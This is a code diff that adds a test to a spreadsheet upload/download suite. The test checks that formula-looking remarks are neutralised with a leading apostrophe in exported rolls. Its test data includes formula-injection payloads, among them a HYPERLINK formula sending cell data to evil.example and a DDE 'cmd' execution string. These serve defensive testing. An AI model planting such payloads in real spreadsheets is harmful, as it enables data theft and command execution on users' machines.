@@ -236,6 +236,25 @@ describe('nominal roll and batch de-registration sheets', () => {
     expect(await count(w.operatorB, w.siteB)).toBe(1);
   });
 
+  it('writes formula-looking texts so no spreadsheet program runs them, in the result sheet and the downloaded roll', async () => {
+    const texts = ['=HYPERLINK("http://evil.example/?"&A2,"Click")', "=cmd|' /C calc'!A0", '+1+2', '-3', '@SUM(A1)', 'plain - text'];
+    const fins = [FINS.s1, FINS.t1, FINS.f1, FINS.g1, FINS.m1, FINS.s2];
+    const res = await uploadNominals(w.operatorA, w.siteA, await xlsxBase64([['FIN', 'Block', 'Floor', 'Unit', 'Remarks'], ...fins.map((fin, i) => [fin, '7', '1', String(i + 1), texts[i]!])]));
+    expect(res.msg).toBe(1);
+    const guarded = texts.map((t) => (/^[=+\-@]/.test(t) ? `'${t}` : t));
+    expect((await readXlsx(res.data.NominalsBase64)).slice(1).map((r) => r[4])).toEqual(guarded);
+
+    const download = await ctx.app.inject({
+      method: 'GET', url: `${API}/resident/downloadnominals/${w.siteA}`, headers: { owner: uid(w.operatorA), token: w.operatorA.token },
+    });
+    const roll = await readXlsx(download.rawPayload);
+    expect(roll.slice(1).map((r) => r[5])).toEqual(guarded);
+    // Stored as typed, and a downloaded roll sent back keeps the texts as they were.
+    expect((await search(w.operatorA, w.siteA, { FinNo: FINS.s1 })).data[0].Remarks).toBe(texts[0]);
+    expect((await uploadNominals(w.operatorA, w.siteA, download.rawPayload.toString('base64'))).msg).toBe(1);
+    expect((await search(w.operatorA, w.siteA, { FinNo: FINS.t1 })).data[0].Remarks).toBe(texts[1]);
+  });
+
   it('downloads the roll in the columns the upload reads, so it can be sent back', async () => {
     await registerIn(ctx, w.operatorA, w.siteA, FINS.s1, { Remarks: 'bed 4' });
     await registerIn(ctx, w.operatorA, w.siteA, FINS.t1, { IsCleanBlock: true });
